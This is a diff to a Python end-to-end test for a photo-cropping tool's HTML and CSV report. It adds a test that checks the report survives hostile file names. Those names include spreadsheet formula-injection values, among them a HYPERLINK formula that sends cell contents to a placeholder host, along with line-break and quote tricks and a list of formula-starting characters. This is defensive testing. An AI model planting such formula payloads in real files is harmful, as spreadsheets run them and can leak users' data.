@@ -1,7 +1,7 @@
 #!/usr/bin/env python3
 """portrayer-crop --report end to end, the page as a browser sees it.
 
-Usage: report_e2e_test.py <portrayer-crop binary> <test photographs folder>
+Usage: report_e2e_test.py <portrayer-crop binary> <test photographs folder> [<test name>...]
 
 - On the photographs: 24 cropped and 4 without a face; the groups hold the pictures with several
   faces and those whose frame did not fit; each picture's face and frame in results.csv are the
@@ -10,6 +10,8 @@ Usage: report_e2e_test.py <portrayer-crop binary> <test photographs folder>
 - Awkward names (blanks, #, %, ?, comma, quotes, non-ASCII letters) in the pictures and in the
   folders: links resolve, also after the destination folder, with the report inside it, is moved;
   the table reads back the names exactly; a broken picture is failed with its reason.
+- Hostile names (formula starters, quotes, commas, line breaks, a colon, not UTF-8): the table
+  reads back the names, no field starts a formula, the links resolve.
 - Ctrl-C: the report covers what was done.
 """
 import collections
@@ -112,12 +114,22 @@ def resolve_all(report_dir, page):
         check(img.get("loading") == "lazy", f"not lazily loaded: {img}")
 
 
+FORMULA_STARTERS = ("=", "+", "-", "@", "\t", "\r")
+
+
 def read_table(report_dir):
+    """The rows with their fields as written: a field that starts with a single quote loses it."""
     with open(os.path.join(report_dir, "results.csv"), newline="", encoding="utf-8") as f:
         raw = f.read()
-    check(raw.startswith("file,outcome,faces,face_box,crop_frame,not_fit,reason,crop\r\n"),
-          "results.csv header")
-    return list(csv.DictReader(io.StringIO(raw, newline="")))
+    check(raw.startswith("file,outcome,faces,face_box,crop_frame,not_fit,reason,crop,quality,"
+                         "file_size,enlargement\r\n"), "results.csv header")
+    rows = list(csv.DictReader(io.StringIO(raw, newline="")))
+    for row in rows:
+        for key, value in row.items():
+            check(not value.startswith(FORMULA_STARTERS), f"a spreadsheet runs {key} {value!r}")
+            if value.startswith("'"):
+                row[key] = value[1:]
+    return rows
 
 
 def run(args, cwd):
@@ -178,6 +190,9 @@ def corpus_test(root):
             check(row["face_box"] == boxes[name].get("face"), f"{name}: face {row['face_box']}")
             check(row["crop_frame"] == boxes[name].get("crop"), f"{name}: frame {row['crop_frame']}")
             check(row["crop"] == "../crops/" + name, f"{name}: crop {row['crop']}")
+            size = os.path.getsize(os.path.join(root, "crops", name))
+            check(row["quality"] == "94" and row["file_size"] == str(size) and
+                  row["enlargement"] == "", f"{name}: quality and size {row}")
 
     page, text = read_page(report_dir)
     resolve_all(report_dir, page)
@@ -244,6 +259,29 @@ def awkward_test(root):
     resolve_all(moved_report, moved_page)
 
 
+def hostile_names_test(root):
+    """Names that a spreadsheet would run, or that break a table or a link, read back exactly."""
+    names = ['=HYPERLINK("x.invalid?"&A1,"a").jpg', "=1+2.jpg", "+3.jpg", "-4.jpg",
+             "@SUM(A1).jpg", "\ttab.jpg", "\rcr.jpg", "'=quoted.jpg", "'plain.jpg",
+             "line\nbreak.jpg", 'comma, "quote".jpg', "a:b.jpg"]
+    src, dst = os.path.join(root, "src"), os.path.join(root, "dst")
+    os.makedirs(src)
+    os.makedirs(dst)
+    # A name that is not UTF-8 is left alone by the program (names travel as text): not listed.
+    for name in names + [os.fsdecode(b"latin1 \xe9t\xe9.jpg")]:
+        shutil.copyfile(os.path.join(FACES, "portrait_200.jpg"), os.path.join(src, name))
+    # The report in the destination folder: the crops' links are the bare names.
+    done = run(["--report", dst, src, dst], root)
+    check(done.returncode == 0, f"status {done.returncode}: {done.stderr!r}")
+    rows = read_table(dst)
+    check(sorted(r["file"] for r in rows) == sorted(names), f"names read back: {rows}")
+    for row in rows:
+        check(row["outcome"] == "cropped" and row["crop"] == row["file"], f"row {row}")
+    page, _ = read_page(dst)
+    check(len(page.images) == 2 * len(names), f"{len(page.images)} images")
+    resolve_all(dst, page)
+
+
 def interrupt_test(root):
     src = os.path.join(root, "src")
     os.makedirs(src)
@@ -268,7 +306,8 @@ def interrupt_test(root):
     resolve_all(os.path.join(root, "report"), page)
 
 
-for test in (corpus_test, awkward_test, interrupt_test):
+TESTS = (corpus_test, awkward_test, hostile_names_test, interrupt_test)
+for test in TESTS if len(sys.argv) < 4 else [t for t in TESTS if t.__name__ in sys.argv[3:]]:
     with tempfile.TemporaryDirectory(prefix="portrayer-report-") as root:
         print("running", test.__name__)
         test(root)
